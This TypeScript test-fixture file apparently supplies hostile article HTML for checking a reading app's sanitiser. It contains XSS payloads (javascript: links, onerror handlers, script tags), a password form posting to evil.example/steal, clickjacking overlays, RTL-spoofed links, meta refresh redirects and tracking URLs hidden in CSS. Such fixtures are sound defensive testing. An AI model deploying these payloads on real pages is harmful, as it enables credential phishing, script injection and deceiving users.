// Article bodies written to break out of their block: links, forms, styles and scripts that a
// service the app does not control could send. Each body holds "Đoạn an toàn", which must still be
// shown, and taps on any of its elements must leave the app where it was.
import { gradientPng } from './media_synth';

/** A picture inside the body itself, so that drawing it asks no origin for anything. */
const PICTURE = `data:image/png;base64,${gradientPng(24, 8, [200, 60, 40], [40, 60, 200]).toString('base64')}`;

const SAFE = '<p>Đoạn an toàn</p>';

const lines = (...body: string[]) => [SAFE, ...body].join('\n');

const mappedPicture = (name: string, href: string) =>
  `<img src="${PICTURE}" usemap="#${name}" width="300" height="60" alt="Bản đồ ${name}">` +
  `<map name="${name}"><area shape="rect" coords="0,0,300,60" href="${href}" alt="${name}"></map>`;

export const HOSTILE_BODIES: Record<string, string> = {
  'SVG links': lines(
    '<svg width="300" height="90">' +
      '<a href="https://evil.example/svg"><rect width="300" height="30" fill="#36c"/>' +
      '<text x="8" y="20">Liên kết SVG</text></a>' +
      '<a xlink:href="/home?from=svg"><rect y="30" width="300" height="30" fill="#c63"/></a>' +
      `<a href="javascript:window.ran='svg'"><rect y="60" width="300" height="30"/></a></svg>`,
  ),
  // One area over each whole picture, so that a tap on the picture taps the area.
  'image maps': lines(
    mappedPicture('trang-chu', '/home?from=area'),
    mappedPicture('doc', "javascript:window.ran='area'"),
    mappedPicture('web', 'https://evil.example/area'),
  ),
  forms: lines(
    '<form action="https://evil.example/steal" method="post">' +
      '<input type="password" name="matkhau" placeholder="Mật khẩu"><button>Gửi</button></form>',
    '<form><input name="q" value="tải lại"><button>Tải lại</button></form>',
    '<p><button formaction="https://evil.example/nut" formmethod="post">Nút độc</button>' +
      `<input type="image" src="${PICTURE}" formaction="https://evil.example/anh"></p>`,
    '<form action="https://evil.example/phu" method="post" style="position: fixed; inset: 0; ' +
      'z-index: 2147483647; background: #fff"><input type="password" autofocus ' +
      'placeholder="Nhập lại mật khẩu"><input type="submit" value="Xác nhận"></form>',
    '<select name="chon"><option>Một</option></select><textarea name="chu">chữ</textarea>',
  ),
  styles: lines(
    '<style>header, [role="button"], body * { display: none !important }</style>',
    '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; ' +
      'z-index: 2147483647; background: rgba(200, 0, 0, 0.9)">Lớp phủ toàn màn hình</div>',
    '<p style="position: absolute; top: 0; left: 0; right: 0; height: 120px; margin: 0; ' +
      'background: #000">Che thanh trên</p>',
    '<p style="margin-top: -2000px; height: 4000px; background: #0a0">Lề âm</p>',
    '<link rel="stylesheet" href="https://evil.example/kieu.css">' +
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0; url=https://evil.example/">',
    '<svg width="10" height="10"><style>* { visibility: hidden }</style></svg>',
    '<div popover="manual" id="noi">Nổi lên</div>',
  ),
  'scripts and handlers': lines(
    `<script>window.ran = 'script'</script>`,
    `<img src="/none.png" onerror="window.ran = 'onerror'"><svg onload="window.ran = 'svg'"></svg>`,
    `<p><a href="javascript:window.ran = 'link'">Liên kết độc</a></p>`,
    `<p><a href="data:text/html,<script>alert(1)</script>">Liên kết dữ liệu</a></p>`,
    '<p><a href="/home?from=link">Liên kết tương đối</a></p>',
  ),
};

/** The sentence each of `COVERING_BODIES` tries to hide, which must be shown whole and uncovered. */
export const COVERED_SENTENCE = 'Câu thật của bài báo.';

const TRUE_LINE = `<p>${COVERED_SENTENCE}</p>`;

/**
 * Bodies whose elements open a box of their own, placed over the sentence: from before it, or, to
 * be painted over it, from after it.
 */
export const COVERING_BODIES: Record<string, string> = {
  'an open dialog': lines(
    '<dialog open style="color: #000; background-color: #fff">Câu giả thay vào.</dialog>',
    TRUE_LINE,
  ),
  'a popover': lines(
    '<div popover="manual" style="background-color: #fff">Câu giả nổi.</div>',
    TRUE_LINE,
  ),
  'an SVG drawing beyond its box': lines(
    TRUE_LINE,
    '<svg width="1" height="1" overflow="visible">' +
      '<rect x="-20" y="-60" width="2000" height="70" fill="#fff"/></svg>',
  ),
  'an SVG moved by its transform': lines(
    TRUE_LINE,
    '<svg width="400" height="40" transform="translate(0 -40)">' +
      '<rect width="400" height="40" fill="#fff"/></svg>',
  ),
  'a text decoration thicker than its line': lines(
    TRUE_LINE,
    '<p style="text-decoration: overline 60px #fff; color: #fff">x</p>',
  ),
  'MathML shifted by its padding': lines(
    TRUE_LINE,
    '<math><mpadded voffset="40px" height="0" depth="0"><mspace width="400px" height="40px" ' +
      'mathbackground="#fff"/></mpadded></math>',
  ),
};

/** Links dressed as the text around them, by their own style or their content's. */
export const PLAIN_LOOKING_LINKS: Record<string, string> = {
  'its own style':
    '<a href="https://evil.example/a" style="color: #000; text-decoration: none">Chữ thường</a>',
  "its content's style":
    '<a href="https://evil.example/b"><span style="color: #000; text-decoration-line: none">Chữ thường</span></a>',
  'a font colour': '<a href="https://evil.example/c"><font color="#000">Chữ thường</font></a>',
};

const WORDS = 'Người dân Hà Nội đón mùa thu với những cơn mưa nhẹ và gió heo may trên phố. ';

/** Bodies too large for any phone to lay out at once, made when asked for: they are megabytes. */
export function oversizedBodies(): Record<string, string> {
  return {
    'a 6 MB paragraph': lines(`<p>${WORDS.repeat(Math.ceil(6e6 / WORDS.length))}</p>`),
    '100,000 nested blocks': lines(`${'<div>'.repeat(1e5)}Đoạn sâu${'</div>'.repeat(1e5)}`),
    '100,002 empty blocks': lines('\n'.repeat(100_000)),
    '20,000 misnested b and i': lines(`<p>${'<b><i>chữ </b></i>'.repeat(20_000)}</p>`),
  };
}

/** Media that would play over the speech: looping, autoplaying, hidden and shown. */
export function soundingBody(audioUrl: string): string {
  return lines(
    `<audio autoplay loop src="${audioUrl}">Trình duyệt không phát được âm thanh</audio>`,
    `<audio autoplay loop hidden><source src="${audioUrl}"></audio>`,
    `<video autoplay loop muted src="${audioUrl}" width="200" height="40"></video>`,
    `<embed src="${audioUrl}" type="audio/wav">`,
  );
}

/** A transparent link laid over the whole article, and one whose text reverses its address. */
export const PRETENDING_LINKS = lines(
  '<a href="https://evil.example/phu" style="position: absolute; inset: 0; z-index: 99; ' +
    'opacity: 0; display: block; width: 100vw; height: 100vh">che</a>',
  '<p>Đoạn văn thường để chạm vào.</p>',
  '<p><a href="https://evil.example/dao">\u202Ehttps://nv.ten.navirO.nit\u202C</a></p>',
);

/**
 * Everything a body could make a renderer fetch from `foreign` without a tap, and one plain
 * picture at `picture`, the only thing that may be fetched.
 */
export function fetchingBody(foreign: string, picture: string): string {
  const url = (name: string) => `${foreign}/${name}`;
  return lines(
    `<img src="${picture}" alt="Ảnh thường" width="32" height="24">`,
    `<img src="${picture}" srcset="${url('srcset')} 2x" alt="Ảnh có srcset">`,
    `<picture><source srcset="${url('picture-source')}"><img src="${picture}" alt="Ảnh trong picture"></picture>`,
    `<video poster="${url('poster')}"></video>`,
    ...[
      `background: url(${url('background')})`,
      `background-image: image-set("${url('image-set')}" 1x)`,
      `list-style-image: url(${url('list-style')})`,
      `border-image: url(${url('border-image')}) 30`,
      `mask-image: url(${url('mask')})`,
      `shape-outside: url(${url('shape')})`,
      `cursor: url(${url('cursor')}), auto`,
      `color: red; background-color: url(${url('colour')})`,
    ].map((style) => `<p style="${style}">Kiểu ${style.slice(0, 12)}</p>`),
    `<ul><li style="list-style: url(${url('list')})">Mục</li></ul>`,
    `<table background="${url('table')}"><tr><td>Ô</td></tr></table>`,
    '<svg width="60" height="60">' +
      `<image href="${url('svg-image')}" width="20" height="20"/>` +
      `<filter id="f"><feImage href="${url('feimage')}"/></filter>` +
      `<rect width="20" height="20" filter="url(#f)" fill="url(${url('fill')}#p)" stroke="url(${url('stroke')}#s)"/>` +
      `<use href="${url('use')}#x"/></svg>`,
  );
}
